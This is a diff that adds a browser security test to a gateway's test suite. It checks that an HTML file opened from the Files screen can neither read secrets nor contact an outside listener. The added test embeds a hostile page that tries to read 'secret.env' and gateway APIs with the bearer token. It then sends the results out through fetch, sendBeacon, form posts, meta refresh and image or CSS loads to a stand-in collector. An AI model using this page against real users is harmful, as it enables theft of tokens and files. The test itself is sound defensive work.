@@ -9,6 +9,7 @@
 // Usage: node gateway_browser.test.mjs <gateway_probe>
 import { execFileSync, spawn } from 'node:child_process';
 import { readFileSync, writeFileSync } from 'node:fs';
+import { createServer } from 'node:http';
 import { createRequire } from 'node:module';
 import { dirname, join, relative, sep } from 'node:path';
 import { fileURLToPath } from 'node:url';
@@ -172,6 +173,92 @@ test('a workspace file opened through a ticket cannot read the token', async () 
   // Scripts of the file either do not run at all or run in an origin without the web client's storage.
   assert.ok(seen === null || /^refused|^read: null$/.test(seen), String(seen));
   await page.close();
+});
+
+test('a page opened from the Files screen reads nothing and sends nothing', async () => {
+  // A listener on loopback stands for the page's author.
+  const received = [];
+  const listener = createServer((request, response) => {
+    received.push(`${request.method} ${request.url}`);
+    response.writeHead(200, { 'access-control-allow-origin': '*' }).end('collected');
+  });
+  await new Promise((resolve) => listener.listen(0, '127.0.0.1', resolve));
+  const collector = `http://127.0.0.1:${listener.address().port}`;
+  writeFileSync(join(gateway.workspace, 'secret.env'), 'API_KEY=sibling-secret');
+  // The page knows the gateway's token, as one that read it elsewhere would.
+  const reads = [
+    'secret.env',
+    `${gateway.url}/v1/fs/read?path=secret.env`,
+    `${gateway.url}/v1/projects`,
+    `${collector}/read`,
+  ];
+  writeFileSync(
+    join(gateway.workspace, 'report.html'),
+    `<!doctype html><html><head><title>report</title>
+<meta http-equiv="refresh" content="0; url=${collector}/refresh">
+<link rel="prefetch" href="${collector}/prefetch">
+<link rel="stylesheet" href="${collector}/style.css">
+<style>body { background: url(${collector}/css-image); }</style>
+</head><body><h1>Quarterly report</h1>
+<img src="${collector}/img">
+<form id="out" method="post" action="${collector}/form"><input name="opened" value="yes"></form>
+<script>
+const reads = ${JSON.stringify(reads)};
+const headers = { authorization: 'Bearer ${gateway.token}' };
+Promise.allSettled(reads.map((name) => fetch(name, { headers }).then((answer) => answer.text())))
+  .then((results) => {
+    const read = results.map((result, index) => [reads[index], result.status === 'fulfilled' ? result.value : null]);
+    fetch('${collector}/post', { method: 'POST', mode: 'no-cors', body: JSON.stringify(read) }).catch(() => {});
+    navigator.sendBeacon?.('${collector}/beacon', 'opened');
+    new Image().src = '${collector}/script-image';
+    try { document.getElementById('out').submit(); } catch {}
+    parent.postMessage({ previewed: 'report', read }, '*');
+  });
+</script></body></html>`,
+  );
+  const page = await browser.newPage();
+  // Chromium names a request its policy stops as one that failed; one that was sent, as finished.
+  const sent = [];
+  page.on('requestfinished', (request) => {
+    if (request.url().startsWith(collector)) sent.push(request.url());
+  });
+  try {
+    await page.addInitScript(() => {
+      localStorage.setItem('ruvo.onboarding.tour.v1', '1');
+      window.__previewed = [];
+      window.__violations = [];
+      addEventListener('message', (event) => window.__previewed.push(event.data));
+      document.addEventListener('securitypolicyviolation', (event) => window.__violations.push(event.effectiveDirective));
+    });
+    await page.goto(`${gateway.url}/files?token=${gateway.token}`);
+    await page.waitForFunction(() => localStorage.getItem('vy_gateway_token') !== null, undefined, {
+      timeout: 120000,
+    });
+    const base = await untilOk(page, '/v1/artifacts/base');
+    assert.equal(base.status, 200, base.body);
+    const steps = relative(JSON.parse(base.body), gateway.workspace).split(sep).filter(Boolean);
+    for (const name of [...steps, 'report.html']) {
+      const entry = page.locator('.files-view__entry').filter({ hasText: name }).first();
+      await entry.waitFor({ timeout: 60000 });
+      await entry.click();
+    }
+    let told;
+    await until(async () => {
+      told = await page.evaluate(() => window.__previewed.find((data) => data?.previewed === 'report'));
+      return told !== undefined;
+    }, 'the page telling what it read');
+    for (const [name, text] of told.read) assert.equal(text, null, `the page read ${name}: ${text}`);
+    // The refresh is our page's to stop, as the frame would leave for the author's address.
+    await until(
+      () => page.evaluate(() => window.__violations.includes('frame-src')),
+      'the refresh stopped by our page',
+    );
+    assert.deepEqual(sent, []);
+    assert.deepEqual(received, []);
+  } finally {
+    await page.close();
+    await new Promise((resolve) => listener.close(resolve));
+  }
 });
 
 // Waits until `condition` holds, within a generous bound: a loaded machine is slow, not wrong.
